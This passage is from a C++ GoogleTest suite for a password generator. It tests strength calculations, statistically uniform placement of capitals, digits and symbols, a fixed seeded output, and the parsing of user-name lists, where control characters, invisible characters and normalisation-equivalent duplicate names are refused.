// Capitals, digits, symbols and groups on top of the letters, their strength, and user lists.
#include "generation/decorations.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <cmath>
#include <map>
#include <random>
#include <string>
#include <vector>

#include "generation/detail/decorated_list.h"
#include "generation/generation_run.h"
#include "generation/secure_random.h"
#include "generation/user_list.h"

namespace lintaro {
namespace {

// The strength found by listing every password of `length` letters with its chance,
// straight from the tables: nothing shared with the formulas under test.
Strength CountedStrength(int length, const PasswordRules& rules) {
  std::map<char, double> vowel, consonant;
  for (std::size_t i = 1; i < VowelTable.size(); ++i) vowel[VowelTable[i]] += 1.0 / 19;
  for (std::size_t i = 1; i < ConsonantTable.size(); ++i) consonant[ConsonantTable[i]] += 1.0 / 19;
  double shannon = 0;
  double likeliest = 0;
  for (const bool vowelFirst : {true, false}) {
    // Every letter string of this start, as (chance, letters that may be capitals).
    std::vector<std::pair<double, int>> strings = {{vowelFirst ? 11.0 / 21 : 10.0 / 21, 0}};
    for (int i = 0; i < length; ++i) {
      const auto& table = (i % 2 == 0) == vowelFirst ? vowel : consonant;
      std::vector<std::pair<double, int>> longer;
      for (const auto& [chance, plain] : strings)
        for (const auto& [letter, weight] : table)
          longer.emplace_back(chance * weight, plain + (HasPlainCapital(letter) ? 1 : 0));
      strings = std::move(longer);
    }
    for (const auto& [chance, plain] : strings) {
      double ways = rules.upper ? plain : 1;
      if (rules.digit) ways *= 8.0 * length;
      if (rules.symbol) ways *= 6.0 * (length + (rules.digit ? 1 : 0));
      shannon += chance * (-std::log2(chance) + std::log2(ways));
      likeliest = std::max(likeliest, chance / ways);
    }
  }
  return {shannon, -std::log2(likeliest)};
}

struct RulesCase {
  const char* name;
  PasswordRules rules;
};

void PrintTo(const RulesCase& c, std::ostream* os) { *os << c.name; }

class StrengthTest : public ::testing::TestWithParam<RulesCase> {};

TEST_P(StrengthTest, MatchesEveryPasswordCounted) {
  const PasswordRules& rules = GetParam().rules;
  for (int length = MinimumLength(rules); length <= 5; ++length) {
    const Strength expected = CountedStrength(length, rules);
    const Strength actual = PasswordStrength(length, rules);
    EXPECT_NEAR(actual.shannon, expected.shannon, 1e-9) << length;
    EXPECT_NEAR(actual.worstCase, expected.worstCase, 1e-9) << length;
  }
}

INSTANTIATE_TEST_SUITE_P(
    Rules, StrengthTest,
    ::testing::Values(RulesCase{"Letters", {}}, RulesCase{"Upper", {true, false, false}},
                      RulesCase{"Digit", {false, true, false}},
                      RulesCase{"Symbol", {false, false, true}},
                      RulesCase{"UpperDigit", {true, true, false}},
                      RulesCase{"All", {true, true, true}},
                      RulesCase{"GroupsAddNothing", {true, true, false, 2, '-'}}),
    [](const auto& info) { return std::string(info.param.name); });

TEST(StrengthTest, KnownFiguresAndLengthsForBits) {
  const Strength ten = PasswordStrength(10, {});
  EXPECT_NEAR(ten.shannon, 32.75, 0.005);
  EXPECT_NEAR(ten.worstCase, 28.41, 0.005);
  // The worst case decides: 23 letters give 63.64 bits at worst, 30 give 83.37.
  EXPECT_EQ(LengthForBits(64, {}), 24);
  EXPECT_NEAR(PasswordStrength(23, {}).worstCase, 63.64, 0.005);
  EXPECT_NEAR(PasswordStrength(30, {}).worstCase, 83.37, 0.005);
  EXPECT_EQ(LengthForBits(83.37, {}), 30);
  EXPECT_EQ(LengthForBits(84, {}), std::nullopt);
  EXPECT_EQ(LengthForBits(1, {true, false, false}), 2);  // a capital needs a consonant
  EXPECT_EQ(LengthForBits(200, {}), std::nullopt);
  // The shortest: one letter less never reaches the bits.
  for (const double bits : {20.0, 40.5, 64.0, 80.0}) {
    const PasswordRules rules{true, true, false};
    const int length = *LengthForBits(bits, rules);
    EXPECT_GE(PasswordStrength(length, rules).worstCase, bits);
    if (length > MinimumLength(rules)) {
      EXPECT_LT(PasswordStrength(length - 1, rules).worstCase, bits);
    }
  }
}

bool IsLetter(char c) { return (c >= 'a' && c <= 'z') || (c >= 'A' && c <= 'Z'); }

// Decorated passwords of one seeded run: exactly what is asked, where it may be, and
// spread evenly over the characters and places.
TEST(DecorateTest, EachAskedDecorationOnceAndEvenlySpread) {
  const PasswordRules rules{true, true, true};
  constexpr int kLength = 9;
  constexpr int kPasswords = 60000;
  PasswordRandom source(321);
  std::map<char, int> digits, symbols;
  std::map<std::size_t, int> digitPlaces;
  std::map<char, int> lettersBeforeDigit, charactersBeforeSymbol;
  for (int n = 0; n < kPasswords; ++n) {
    PasswordBuffer letters{};
    ComposeLetters(source, std::span(letters), kLength);
    std::array<char, kMaxDecoratedBytes> out{};
    const std::size_t size =
        Decorate(source, std::string_view(letters.data(), kLength), rules, out);
    const std::string password(out.data(), size);
    ASSERT_EQ(password.size(), kLength + 2u) << password;
    ASSERT_TRUE(IsLetter(password[0])) << password;
    int capitals = 0, digitCount = 0, symbolCount = 0;
    for (std::size_t i = 0; i < password.size(); ++i) {
      const char c = password[i];
      if (c >= 'A' && c <= 'Z') {
        ++capitals;
        ASSERT_TRUE(c != 'I' && c != 'O') << password;
      } else if (kDecorationDigits.find(c) != std::string_view::npos) {
        ++digitCount;
        ++digits[c];
        ++digitPlaces[i];
      } else if (kDecorationSymbols.find(c) != std::string_view::npos) {
        ++symbolCount;
        ++symbols[c];
      } else {
        ASSERT_TRUE(c >= 'a' && c <= 'z') << password;
      }
    }
    ASSERT_EQ(capitals, 1) << password;
    ASSERT_EQ(digitCount, 1) << password;
    ASSERT_EQ(symbolCount, 1) << password;
    // The letters are the ones composed, in their order.
    std::string plain;
    for (const char c : password)
      if (IsLetter(c)) plain += static_cast<char>(c | 0x20);
    ASSERT_EQ(plain, std::string(letters.data(), kLength));
    // The digit's place among the letters (1 to 9), and the symbol's among the
    // letters and the digit (1 to 10), which no later insertion moves.
    const std::size_t digitAt = password.find_first_of(kDecorationDigits);
    const std::size_t symbolAt = password.find_first_of(kDecorationSymbols);
    lettersBeforeDigit[static_cast<char>(std::count_if(
        password.begin(), password.begin() + static_cast<long>(digitAt), IsLetter))]++;
    charactersBeforeSymbol[static_cast<char>(symbolAt)]++;
  }
  // Critical values at p = 0.001 for 7 and 5 degrees of freedom.
  const auto chi = [](const std::map<char, int>& counts, std::size_t kinds) {
    double total = 0;
    for (const auto& [c, n] : counts) total += n;
    double sum = 0;
    for (const auto& [c, n] : counts)
      sum += (n - total / kinds) * (n - total / kinds) / (total / kinds);
    return sum + (kinds - counts.size()) * total / kinds;
  };
  EXPECT_EQ(digits.size(), kDecorationDigits.size());
  EXPECT_LT(chi(digits, kDecorationDigits.size()), 24.32);
  EXPECT_LT(chi(symbols, kDecorationSymbols.size()), 20.52);
  // The digit is placed after the first letter, before the symbol may move it on.
  EXPECT_EQ(digitPlaces.count(0), 0u);
  // p = 0.001 for 8 and 9 degrees of freedom.
  EXPECT_EQ(lettersBeforeDigit.size(), 9u);
  EXPECT_LT(chi(lettersBeforeDigit, 9), 26.12);
  EXPECT_EQ(charactersBeforeSymbol.size(), 10u);
  EXPECT_LT(chi(charactersBeforeSymbol, 10), 27.88);
}

// lintaro-cli --seed 54 --require upper,digit,symbol -n 16: a seeded list stays as it
// was. The decorations' 15-bit draws reject a value in the last password only (no
// other seed below 200 rejects one in its first 16), so a changed rejection shows too.
TEST(DecorateTest, SeededDecoratedListIsTheOneItAlwaysWas) {
  const std::vector<std::string> expected = {
      "To+xam9alesu", "u6kamo.vUfoz", "Esul.igeluv5", "pi-reso6piGo",
      "u5Xon+icifim", "vakukovup-8U", "osefun3Ukom@", "avomoDal9%es",
      "vek%oS6icete", "soka2_hoNeca", "kisub%ocEk9e", "Ukik+uza9bot",
      "izaR%u3nuval", "fEsida.5dovu", "d+anu6Pekavi", "ucisab_utAs4",
  };
  std::string streamed;
  GenerationOptions options;
  options.seed = 54;
  options.rules = {true, true, true};
  options.target = ListStream{
      [&](std::span<const char> bytes) { streamed.append(bytes.data(), bytes.size()); }, "\n"};
  GeneratePasswordFile(RunRequest{16, 10}, options);
  std::vector<std::string> lines;
  for (std::size_t start = 0, end; (end = streamed.find('\n', start)) != std::string::npos;
       start = end + 1)
    lines.push_back(streamed.substr(start, end - start));
  ASSERT_EQ(lines.size(), expected.size()) << streamed;
  for (std::size_t i = 0; i < lines.size(); ++i)
    EXPECT_EQ(lines[i], expected[i]) << "password " << i + 1;
}

TEST(DecorateTest, NothingAskedLeavesTheLettersAndGroupsJoinThem) {
  PasswordRandom source(7);
  const std::string letters = "abefikodul";
  std::array<char, kMaxDecoratedBytes> out{};
  EXPECT_EQ(std::string(out.data(), Decorate(source, letters, {}, out)), letters);
  const struct {
    int group;
    char separator;
    std::string shown;
  } cases[] = {{3, '-', "abe-fik-odu-l"},
               {5, '.', "abefi.kodul"},
               {10, '-', "abefikodul"},
               {1, '_', "a_b_e_f_i_k_o_d_u_l"},
               {30, '-', "abefikodul"}};
  for (const auto& c : cases) {
    PasswordRules rules;
    rules.group = c.group;
    rules.separator = c.separator;
    EXPECT_EQ(std::string(out.data(), Decorate(source, letters, rules, out)), c.shown);
  }
}

// The password the old insertions made of `letters` and the draws: the capital first,
// then the digit and the symbol each inserted after the first letter or later, then
// the separators, each before a letter that opens a group. Nothing shared with
// PasswordShape, whose places must come to the same.
std::string InsertedPassword(std::string letters, const PasswordRules& rules,
                             std::vector<int> draws) {
  std::size_t next = 0;
  if (rules.upper) {
    std::vector<std::size_t> plain;
    for (std::size_t i = 0; i < letters.size(); ++i)
      if (HasPlainCapital(letters[i])) plain.push_back(i);
    if (!plain.empty()) letters[plain[static_cast<std::size_t>(draws[next++])]] -= 'a' - 'A';
  }
  for (const auto& [wanted, choices] :
       {std::pair{rules.digit, kDecorationDigits}, std::pair{rules.symbol, kDecorationSymbols}}) {
    if (!wanted) continue;
    const char c = choices[static_cast<std::size_t>(draws[next++])];
    letters.insert(letters.begin() + 1 + draws[next++], c);
  }
  std::string shown;
  int inGroup = 0;
  for (const char c : letters) {
    const bool letter = IsLetter(c);
    if (letter && rules.group > 0 && inGroup == rules.group) {
      shown += rules.separator;
      inGroup = 0;
    }
    shown += c;
    if (letter) ++inGroup;
  }
  return shown;
}

// A source of chosen uniform draws that records what it was asked.
struct RecordingSource {
  std::minstd_rand random{5};
  std::vector<int> draws;
  int DrawUniform(int k) {
    draws.push_back(static_cast<int>(random() % static_cast<unsigned>(k)));
    return draws.back();
  }
};

// Calls check(shape, rules, letters, random) for every set of rules, groups of several
// sizes and every length they allow, 40 times each with random letters (i and o among
// them, as often as the others).
template <class Check>
void ForEveryShape(std::uint32_t seed, const Check& check) {
  std::minstd_rand random(seed);
  for (int mask = 0; mask < 8; ++mask)
    for (const int group : {0, 1, 2, 3, 4, 5, 7, 29}) {
      const PasswordRules rules{(mask & 1) != 0, (mask & 2) != 0, (mask & 4) != 0, group, '-'};
      for (int length = MinimumLength(rules); length <= kPasswordLetters; ++length) {
        SCOPED_TRACE(testing::Message() << "rules " << mask << ", groups of " << group << ", "
                                        << length << " letters");
        const PasswordShape shape(length, rules);
        for (int n = 0; n < 40; ++n) {
          std::string letters;
          for (int i = 0; i < length; ++i) letters += static_cast<char>('a' + random() % 26);
          check(shape, rules, letters, random);
          if (testing::Test::HasFatalFailure()) return;
        }
      }
    }
}

TEST(PasswordShapeTest, PlacesEveryCharacterWhereTheInsertionsDid) {
  ForEveryShape(11, [](const PasswordShape& shape, const PasswordRules& rules,
                       const std::string& letters, std::minstd_rand&) {
    PasswordBuffer buffer{};
    std::copy(letters.begin(), letters.end(), buffer.begin());
    RecordingSource source;
    std::array<char, kMaxDecoratedBytes + 1> out{};
    out.fill('#');
    shape.Write(source, std::span<const char, kPasswordLetters>(buffer), out.data());
    const std::string expected = InsertedPassword(letters, rules, source.draws);
    ASSERT_EQ(shape.size(), expected.size());
    ASSERT_EQ(std::string(out.data(), shape.size()), expected);
    ASSERT_EQ(out[shape.size()], '#') << "a byte written past the password";
  });
}

// A source of random letter draws and words that records both, and the draws a kept
// word stands for, read off as the digits of floor(r × N / 2^32) in the mixed base of
// the ranges (the digit, its place, the symbol, its place, then the capital's), as the
// order of the one-by-one draws has them.
struct RecordingWordSource {
  explicit RecordingWordSource(std::uint32_t seed) : random(seed) {}
  std::minstd_rand random;
  std::vector<int> indices;
  std::vector<std::uint32_t> words;
  int DrawIndex(int k) {
    indices.push_back(static_cast<int>(random() % static_cast<unsigned>(k)));
    return indices.back();
  }
  std::uint32_t DrawWord() {
    words.push_back(static_cast<std::uint32_t>(random()) << 16 ^
                    static_cast<std::uint32_t>(random()));
    return words.back();
  }
  // Pairs of letters in bulk, as the secure source hands them out.
  std::vector<std::uint16_t> pairs;
  std::span<const std::uint16_t> DrawLetterPairs(std::size_t count) {
    const std::size_t first = pairs.size();
    for (std::size_t i = 0; i < count; ++i)
      pairs.push_back(static_cast<std::uint16_t>(random() % kLetterPairs));
    return std::span(pairs).subspan(first, count);
  }

  // The draws of the last word, for `letters` under `rules`.
  std::vector<int> Draws(const std::string& letters, const PasswordRules& rules) const {
    // In the word's order: the digit, its place, the symbol, its place, the capital.
    std::vector<std::uint64_t> ranges;
    const std::uint64_t places = letters.size();
    if (rules.digit) ranges.insert(ranges.end(), {kDecorationDigits.size(), places});
    if (rules.symbol)
      ranges.insert(ranges.end(), {kDecorationSymbols.size(), places + (rules.digit ? 1 : 0)});
    const auto plain =
        static_cast<std::uint64_t>(std::count_if(letters.begin(), letters.end(), HasPlainCapital));
    const bool capital = rules.upper && plain > 0;
    if (capital) ranges.push_back(plain);
    std::uint64_t product = 1;
    for (const std::uint64_t range : ranges) product *= range;
    std::uint64_t x = (std::uint64_t{words.back()} * product) >> 32;
    std::vector<int> draws(ranges.size());
    for (std::size_t i = ranges.size(); i-- > 0;) {
      draws[i] = static_cast<int>(x % ranges[i]);
      x /= ranges[i];
    }
    // InsertedPassword takes the capital's first.
    if (capital) std::rotate(draws.begin(), draws.end() - 1, draws.end());
    return draws;
  }
};

// Where the decorations come from one word, each password is the one the old insertions
// made of its letters and that word's draws, composed or written, of every size.
TEST(PasswordShapeTest, OneWordPlacesEveryCharacterWhereTheInsertionsDid) {
  ForEveryShape(23, [](const PasswordShape& shape, const PasswordRules& rules,
                       const std::string& letters, std::minstd_rand& random) {
    const auto length = static_cast<int>(letters.size());
    PasswordBuffer buffer{};
    buffer.fill('q');  // what lies past the letters must not show
    std::copy(letters.begin(), letters.end(), buffer.begin());
    RecordingWordSource source(static_cast<std::uint32_t>(random()));
    std::array<char, kMaxDecoratedBytes + 1> out{};
    out.fill('#');
    shape.Write(source, std::span<const char, kPasswordLetters>(buffer), out.data());
    std::string expected = shape.decorated()
                               ? InsertedPassword(letters, rules, source.Draws(letters, rules))
                               : InsertedPassword(letters, rules, {});
    ASSERT_EQ(std::string(out.data(), shape.size()), expected) << letters;
    ASSERT_EQ(out[shape.size()], '#') << "a byte written past the password";

    RecordingWordSource composing(static_cast<std::uint32_t>(random()));
    out.fill('#');
    shape.Compose(composing, out.data());
    struct Replay {
      std::vector<int> indices;
      std::vector<std::uint16_t> pairs;
      std::size_t next = 0;
      int DrawIndex(int) { return indices.at(next++); }
      std::span<const std::uint16_t> DrawLetterPairs(std::size_t count) {
        EXPECT_EQ(count, pairs.size());
        return pairs;
      }
    } replay{composing.indices, composing.pairs};
    PasswordBuffer drawn{};
    ComposeLetters(replay, std::span(drawn), length);
    const std::string composed(drawn.data(), static_cast<std::size_t>(length));
    expected = shape.decorated()
                   ? InsertedPassword(composed, rules, composing.Draws(composed, rules))
                   : InsertedPassword(composed, rules, {});
    ASSERT_EQ(std::string(out.data(), shape.size()), expected) << composed;
    ASSERT_EQ(out[shape.size()], '#') << "a byte written past the password";
  });
}

// A source whose letters and decorations' words are chosen: the letters of a run of
// single draws, then given words.
struct ChosenWordsSource {
  std::vector<std::uint32_t> words;
  std::size_t nextWord = 0;
  int DrawIndex(int k) { return k - 1; }
  std::uint32_t DrawWord() { return words.at(nextWord++); }
};

// From a source of words, the decorations' word comes before the letters, which go
// straight to its places; where that word turns out rejected once the capital's range
// is known, the letters move to the places of the next one kept.
TEST(PasswordShapeTest, LettersMoveToTheNextWordsPlacesWhereTheFirstIsRejected) {
  const PasswordRules rules{true, true, true, 4, '-'};
  constexpr int kLength = 10;
  // DrawIndex(k) = k - 1: a vowel first, then each table's last entry.
  const std::string letters = "asasasasas";
  const PasswordShape shape(kLength, rules);
  std::array<char, kMaxDecoratedBytes> out{};
  // Word 0 stands for every first index, and is rejected for any range that does not
  // divide 2^32 (10 plain letters × 8 × 10 × 6 × 11); all ones stands for every last
  // index, and is kept.
  ChosenWordsSource rejected{{0u, 0xFFFFFFFFu}};
  shape.Compose(rejected, out.data());
  EXPECT_EQ(rejected.nextWord, 2u);
  EXPECT_EQ(std::string(out.data(), shape.size()),
            InsertedPassword(letters, rules, {9, 7, 9, 5, 10}));
  ChosenWordsSource kept{{0xFFFFFFFFu}};
  shape.Compose(kept, out.data());
  EXPECT_EQ(kept.nextWord, 1u);
  EXPECT_EQ(std::string(out.data(), shape.size()),
            InsertedPassword(letters, rules, {9, 7, 9, 5, 10}));
}

// Whether counts over `kinds` equally likely outcomes look uniform: chi-square against
// its value at p = 10^-6 (Wilson–Hilferty), so that a secure run, which no seed fixes,
// fails only for a real tilt.
bool LooksUniform(const std::map<int, int>& counts, int kinds, double* statistic = nullptr) {
  double total = 0;
  for (const auto& [value, n] : counts) total += n;
  const double expected = total / kinds;
  double sum = 0;
  for (int value = 0; value < kinds; ++value) {
    const auto found = counts.find(value);
    const double n = found == counts.end() ? 0 : found->second;
    sum += (n - expected) * (n - expected) / expected;
  }
  if (statistic) *statistic = sum;
  const double df = kinds - 1;
  const double critical = df * std::pow(1 - 2 / (9 * df) + 4.753 * std::sqrt(2 / (9 * df)), 3);
  return counts.size() <= static_cast<std::size_t>(kinds) && sum < critical;
}

// A secure decorated list, composed on workers where the machine has the cores: each
// draw spread evenly over what it may take, the capital over the letters that may be
// one, whatever their number; and the decorations from 4 bytes of the stream.
TEST(DecorateTest, SecureDecoratedListSpreadsEveryDrawEvenly) {
  constexpr int kLength = 9;
  constexpr std::int32_t kCount = 300000;
  std::string list;
  GenerationOptions options;
  // A separator that is no symbol, so that it can be taken out.
  options.rules = {true, true, true, 4, ' '};
  options.target =
      ListStream{[&](std::span<const char> bytes) { list.append(bytes.data(), bytes.size()); }};
  GeneratePasswordFile(RunRequest{kCount, kLength}, options);
  std::map<int, int> digits, symbols, digitPlaces, symbolPlaces, together;
  std::map<int, std::map<int, int>> capitalsByPlainLetters;
  std::size_t lines = 0;
  for (std::size_t start = 0, end; (end = list.find('\n', start)) != std::string::npos;
       start = end + 1, ++lines) {
    std::string password = list.substr(start, end - start);
    ASSERT_EQ(password.size(), kLength + 2u + 2u) << password;  // two separators
    password.erase(std::remove(password.begin(), password.end(), ' '), password.end());
    int plainBefore = -1, plainLetters = 0, lettersSeen = 0;
    // The four draws of fixed range as one number, for their independence.
    int draws = 0;
    for (std::size_t i = 0; i < password.size(); ++i) {
      const char c = password[i];
      if (IsLetter(c)) {
        if (c >= 'A' && c <= 'Z') {
          ASSERT_EQ(plainBefore, -1) << password;
          plainBefore = plainLetters;
        }
        if (HasPlainCapital(static_cast<char>(c | 0x20))) ++plainLetters;
        ++lettersSeen;
      } else if (const auto digit = kDecorationDigits.find(c); digit != std::string_view::npos) {
        ++digits[static_cast<int>(digit)];
        ++digitPlaces[lettersSeen - 1];
        draws += (static_cast<int>(digit) * kLength + lettersSeen - 1) * 6 * (kLength + 1);
      } else {
        const auto symbol = kDecorationSymbols.find(c);
        ASSERT_NE(symbol, std::string_view::npos) << password;
        ++symbols[static_cast<int>(symbol)];
        // Among the letters and the digit, after the first letter.
        ++symbolPlaces[static_cast<int>(i) - 1];
        draws += static_cast<int>(symbol) * (kLength + 1) + static_cast<int>(i) - 1;
      }
    }
    ASSERT_GE(plainBefore, 0) << password;
    ++capitalsByPlainLetters[plainLetters][plainBefore];
    ++together[draws];
  }
  ASSERT_EQ(lines, static_cast<std::size_t>(kCount));
  EXPECT_TRUE(LooksUniform(digits, static_cast<int>(kDecorationDigits.size())));
  EXPECT_TRUE(LooksUniform(symbols, static_cast<int>(kDecorationSymbols.size())));
  EXPECT_TRUE(LooksUniform(digitPlaces, kLength));
  EXPECT_TRUE(LooksUniform(symbolPlaces, kLength + 1));
  EXPECT_TRUE(LooksUniform(together, 8 * kLength * 6 * (kLength + 1)));
  for (const auto& [plain, places] : capitalsByPlainLetters) {
    double total = 0;
    for (const auto& [place, n] : places) total += n;
    // Too few such passwords tell nothing.
    if (plain < 2 || total < 1000) continue;
    double statistic = 0;
    EXPECT_TRUE(LooksUniform(places, plain, &statistic))
        << plain << " plain letters: chi-square " << statistic;
  }

  // The stream: about 0.64 bytes a letter and 4 for the decorations of each password.
  SecureRandom source;
  const PasswordShape shape(10, options.rules);
  std::array<char, kMaxDecoratedBytes> out{};
  constexpr int kPasswords = 100000;
  for (int i = 0; i < kPasswords; ++i) shape.Compose(source, out.data());
  EXPECT_LE(static_cast<double>(source.bytesConsumed()) / kPasswords, 6.4 + 4.01);
}

TEST(DecorateTest, SecureSourceDrawsEveryIndexEvenly) {
  SecureRandom source;
  for (const int k : {1, 2, 6, 8, 29, 31}) {
    std::vector<int> seen(static_cast<std::size_t>(k), 0);
    for (int i = 0; i < 2000 * k; ++i) {
      const int index = source.DrawUniform(k);
      ASSERT_GE(index, 0);
      ASSERT_LT(index, k);
      ++seen[static_cast<std::size_t>(index)];
    }
    // About seven standard deviations.
    for (const int n : seen) EXPECT_NEAR(n, 2000, 320) << k;
  }
  EXPECT_THROW(source.DrawUniform(0), std::invalid_argument);
}

struct NameCase {
  const char* name;
  std::string content;
  UserListFormat format;
  std::vector<std::string> names;  // empty with a line: refused
  std::size_t line;
  NameFault reason;
  std::size_t firstLine = 0;   // for kTwice
  std::int64_t character = 0;  // for kInvisible
};

void PrintTo(const NameCase& c, std::ostream* os) { *os << c.name; }

class UserListTest : public ::testing::TestWithParam<NameCase> {};

TEST_P(UserListTest, ReadsOrRefusesWithTheLine) {
  const NameCase& c = GetParam();
  if (c.line == 0) {
    EXPECT_EQ(ParseUserList(c.content, c.format).names, c.names);
    return;
  }
  try {
    ParseUserList(c.content, c.format);
    ADD_FAILURE() << "accepted";
  } catch (const Error& e) {
    EXPECT_EQ(e.category(), ErrorCategory::kUserName);
    EXPECT_EQ(e.data().line, c.line);
    EXPECT_EQ(e.data().fault, c.reason);
    EXPECT_EQ(e.data().firstLine, c.firstLine);
    EXPECT_EQ(e.data().value, c.character);
  }
}

using Reason = NameFault;
constexpr auto kCsv = UserListFormat::kCsv;
constexpr auto kChpasswd = UserListFormat::kChpasswd;
constexpr auto kHtpasswd = UserListFormat::kHtpasswd;
constexpr auto kLdif = UserListFormat::kLdif;

INSTANTIATE_TEST_SUITE_P(
    Names, UserListTest,
    ::testing::Values(
        NameCase{"Plain", "alice\nbob\n", kCsv, {"alice", "bob"}, 0, {}},
        NameCase{"BlankLinesAndCrlf", "\n alice\r\n\t \r\nbob", kCsv, {"alice", "bob"}, 0, {}},
        NameCase{"Utf8", "карл\n五\n", kChpasswd, {"карл", "五"}, 0, {}},
        NameCase{"CommaAndQuoteInCsv", "a,b\n\"c\"\n", kCsv, {"a,b", "\"c\""}, 0, {}},
        NameCase{"ColonInCsv", "a:b\n", kCsv, {"a:b"}, 0, {}},
        NameCase{"Empty", "", kCsv, {}, 0, {}},
        NameCase{"ColonInChpasswd", "alice\na:b\n", kChpasswd, {}, 2, Reason::kColon},
        NameCase{"TabInside", "a\tb\n", kCsv, {}, 1, Reason::kControl},
        NameCase{"Escape", "ok\n\x1b[2J\n", kChpasswd, {}, 2, Reason::kControl},
        NameCase{"C1Control", "a\xc2\x85\n", kCsv, {}, 1, Reason::kControl},
        NameCase{"CrInside", "a\rb\n", kChpasswd, {}, 1, Reason::kControl},
        NameCase{"NotUtf8", "ok\n\xff\n", kCsv, {}, 2, Reason::kNotUtf8},
        NameCase{"Twice", "alice\nbob\n\nalice\n", kCsv, {}, 4, Reason::kTwice, 1},
        // A byte-order mark at the start is no part of the first name, and the lines keep
        // their numbers.
        NameCase{"ByteOrderMark", "\uFEFFalice\r\nbob\r\n", kChpasswd, {"alice", "bob"}, 0, {}},
        NameCase{"ByteOrderMarkAlone", "\uFEFF", kCsv, {}, 0, {}},
        NameCase{"ByteOrderMarkThenTwin", "\uFEFFalice\nalice\n", kCsv, {}, 2, Reason::kTwice, 1},
        // Blanks at either end, Unicode's spaces among them; those inside stay.
        NameCase{"Trimmed",
                 " alice\t\n\u00A0bob\u2003\n\u3000карл \nAnn Lee\nAnn\u00A0Leeds\n",
                 kChpasswd,
                 {"alice", "bob", "карл", "Ann Lee", "Ann\u00A0Leeds"},
                 0,
                 {}},
        NameCase{"AllBlanksIsBlankLine", "\u00A0 \t\u202F\r\nalice", kCsv, {"alice"}, 0, {}},
        NameCase{"TrimmedTwin", "alice \nbob\n\u00A0alice\n", kCsv, {}, 3, Reason::kTwice, 1},
        NameCase{"NotUtf8BesideBlanks", " \xc3 \n", kCsv, {}, 1, Reason::kNotUtf8},
        // Line breaks and controls at the ends are no blanks but refused.
        NameCase{"LineSeparatorAtEnd", "alice\u2028\n", kCsv, {}, 1, Reason::kBreaksText},
        NameCase{"NextLineAtEnd", "alice\u0085\n", kCsv, {}, 1, Reason::kControl},
        NameCase{"VerticalTabAtStart", "\valice\n", kCsv, {}, 1, Reason::kControl},
        // One person to every directory: the same after NFC and full case folding.
        NameCase{"CaseTwin", "Alice\nbob\nALICE\n", kCsv, {}, 3, Reason::kTwice, 1},
        NameCase{
            "NormalisationTwin", "x\ncaf\u00E9\ncafe\u0301\n", kChpasswd, {}, 3, Reason::kTwice, 2},
        NameCase{
            "CaseAndNormalisationTwin", "\u00C5sa\nA\u030ASA\n", kCsv, {}, 2, Reason::kTwice, 1},
        NameCase{"FullFoldingTwin", "Stra\u00DFe\nSTRASSE\n", kCsv, {}, 2, Reason::kTwice, 1},
        // Folding can leave a text out of NFC: U+0390 folds to three characters.
        NameCase{
            "NormalisedAfterFoldingTwin", "\u0390\n\u03AA\u0301\n", kCsv, {}, 2, Reason::kTwice, 1},
        NameCase{"KeptAsGiven", "cafe\u0301\nALICE\n", kCsv, {"cafe\u0301", "ALICE"}, 0, {}},
        // One LDAP entry, and one person to the eye: spaces as RFC 4518 matches them, in
        // every format.
        NameCase{"DoubledSpaceTwin", "carl jr\ncarl  jr\n", kLdif, {}, 2, Reason::kTwice, 1},
        NameCase{
            "NoBreakSpaceTwin", "carl jr\nbob\ncarl\u00A0jr\n", kCsv, {}, 3, Reason::kTwice, 1},
        NameCase{
            "IdeographicSpaceTwin", "carl\u3000jr\ncarl jr\n", kChpasswd, {}, 2, Reason::kTwice, 1},
        NameCase{"OghamSpaceTwin",
                 "a\nb\ncarl\u1680jr\n\ncarl \u2003\u202F jr\n",
                 kHtpasswd,
                 {},
                 5,
                 Reason::kTwice,
                 3},
        NameCase{"CaseAndSpaceTwin", "Carl  Jr\ncarl\u205Fjr\n", kLdif, {}, 2, Reason::kTwice, 1},
        NameCase{"SpaceOrNoneApart",
                 "carl jr\ncarljr\ncarl-jr\n",
                 kLdif,
                 {"carl jr", "carljr", "carl-jr"},
                 0,
                 {}},
        // Compatibility forms read as their letters: full-width, ligatures, Roman numerals.
        NameCase{"FullWidthTwin",
                 "alice\n\uFF41\uFF4C\uFF49\uFF43\uFF45\n",
                 kChpasswd,
                 {},
                 2,
                 Reason::kTwice,
                 1},
        NameCase{"LigatureTwin", "\uFB01ona\nFIONA\n", kHtpasswd, {}, 2, Reason::kTwice, 1},
        NameCase{"RomanNumeralTwin", "louis xii\nLouis \u216B\n", kCsv, {}, 2, Reason::kTwice, 1},
        // A byte-order mark at the start of any line (files joined with cat) is dropped;
        // anywhere else it is an invisible character.
        NameCase{"ByteOrderMarkOnEveryLine",
                 "\uFEFFalice\n\uFEFFbob\r\n\uFEFF\n\uFEFF carl\n",
                 kChpasswd,
                 {"alice", "bob", "carl"},
                 0,
                 {}},
        NameCase{"ByteOrderMarkJoinedTwin", "alice\n\uFEFFAlice\n", kCsv, {}, 2, Reason::kTwice, 1},
        NameCase{"ByteOrderMarkInside",
                 "alice\nbo\uFEFFb\n",
                 kChpasswd,
                 {},
                 2,
                 Reason::kInvisible,
                 0,
                 0xFEFF},
        NameCase{
            "TwoByteOrderMarks", "\uFEFF\uFEFFbob\n", kCsv, {}, 1, Reason::kInvisible, 0, 0xFEFF},
        NameCase{
            "ByteOrderMarkAfterBlank", " \uFEFFbob\n", kCsv, {}, 1, Reason::kInvisible, 0, 0xFEFF},
        // Default-ignorable characters: readers drop them, or show nothing for them.
        NameCase{"ZeroWidthSpace", "bob\u200B\n", kChpasswd, {}, 1, Reason::kInvisible, 0, 0x200B},
        NameCase{
            "ZeroWidthNonJoiner", "a\nb\u200Cob\n", kCsv, {}, 2, Reason::kInvisible, 0, 0x200C},
        NameCase{"ZeroWidthJoiner", "\u200Dbob\n", kLdif, {}, 1, Reason::kInvisible, 0, 0x200D},
        NameCase{"WordJoiner", "bo\u2060b\n", kHtpasswd, {}, 1, Reason::kInvisible, 0, 0x2060},
        NameCase{"SoftHyphen",
                 "ok\n\nMüller\u00ADLüdenscheidt\n",
                 kCsv,
                 {},
                 3,
                 Reason::kInvisible,
                 0,
                 0xAD},
        NameCase{"HangulFiller", "\u3164\n", kChpasswd, {}, 1, Reason::kInvisible, 0, 0x3164},
        NameCase{
            "CombiningGraphemeJoiner", "a\u034Fb\n", kCsv, {}, 1, Reason::kInvisible, 0, 0x34F},
        NameCase{"VariationSelector", "bob\uFE0F\n", kCsv, {}, 1, Reason::kInvisible, 0, 0xFE0F},
